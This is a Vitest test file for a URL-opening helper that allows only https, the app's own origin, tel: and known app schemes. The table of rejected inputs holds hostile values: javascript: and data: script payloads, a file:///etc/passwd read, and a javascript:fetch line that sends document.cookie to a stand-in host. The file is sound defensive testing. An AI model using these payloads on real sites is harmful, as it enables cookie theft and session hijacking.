/** The kit opens only addresses it may leave for: https, the sandbox's own origin, tel: and the known app schemes. */
import { describe, it, expect, vi, beforeEach, afterEach } from 'vitest'
import { openURL, openedUrls } from '@/kit/browser'
import { settings } from '@/settings'

const own = settings.trustedAppOrigin

let open: ReturnType<typeof vi.fn>
let warn: ReturnType<typeof vi.spyOn>
beforeEach(() => {
  open = vi.fn(() => null)
  vi.stubGlobal('open', open)
  warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
})
afterEach(() => {
  vi.unstubAllGlobals()
  vi.restoreAllMocks()
})

describe('openURL', () => {
  it('the sandbox build trusts the origin that serves it', () => {
    expect(own).toMatch(/^http:\/\//)
  })

  it.each<[string, unknown, boolean]>([
    ['an https address', 'https://pay.example.com/cashier?order=9&token=abc', true],
    ['an https address with blanks around it', '  https://pay.example.com/a  ', true],
    ['the app\'s own origin', `${own}/pay/cashier?order=9`, true],
    ['a phone number', 'tel:4008001234', true],
    ['QQ\'s chat scheme', 'mqq://im/chat?chat_type=wpa&uin=10001', true],
    ['a live platform\'s scheme', 'douyutv://room/9', true],
    ['plain http elsewhere', 'http://pay.example.com/cashier?token=abc', false],
    ['another port of the same host', own.replace(/:(\d+)$/, (_, p) => ':' + (Number(p || 80) + 1)) + '/x', false],
    ['javascript:', 'javascript:alert(document.cookie)', false],
    ['JavaScript: in another case', 'JaVaScRiPt:alert(1)', false],
    ['data:', 'data:text/html,<script>alert(1)</script>', false],
    ['file:', 'file:///etc/passwd', false],
    ['an intent: link', 'intent://scan/#Intent;scheme=zxing;end', false],
    ['an unknown app scheme', 'someapp://open?token=abc', false],
    ['an empty tel:', 'tel:', false],
    ['a relative path', '/pages/index/index', false],
    ['blank', '   ', false],
    ['nothing', undefined, false],
  ])('%s: %s', async (_n, url, opens) => {
    const before = openedUrls.length
    expect(await openURL(url as string)).toBe(opens)
    expect(open).toHaveBeenCalledTimes(opens ? 1 : 0)
    expect(openedUrls.length - before).toBe(opens ? 1 : 0)
    expect(warn).toHaveBeenCalledTimes(opens ? 0 : 1)
  })

  it('logs a refusal without its query or anything after the scheme of a script', async () => {
    await openURL('http://pay.example.com/cashier?token=secret-abc#frag')
    await openURL('javascript:fetch("//x?c="+document.cookie)')
    await openURL('someapp://open?token=secret-def')
    const logged = warn.mock.calls.flat().join(' ')
    expect(logged).toContain('http://pay.example.com/cashier')
    expect(logged).toContain('javascript:')
    expect(logged).not.toMatch(/secret|cookie|frag/)
  })

})
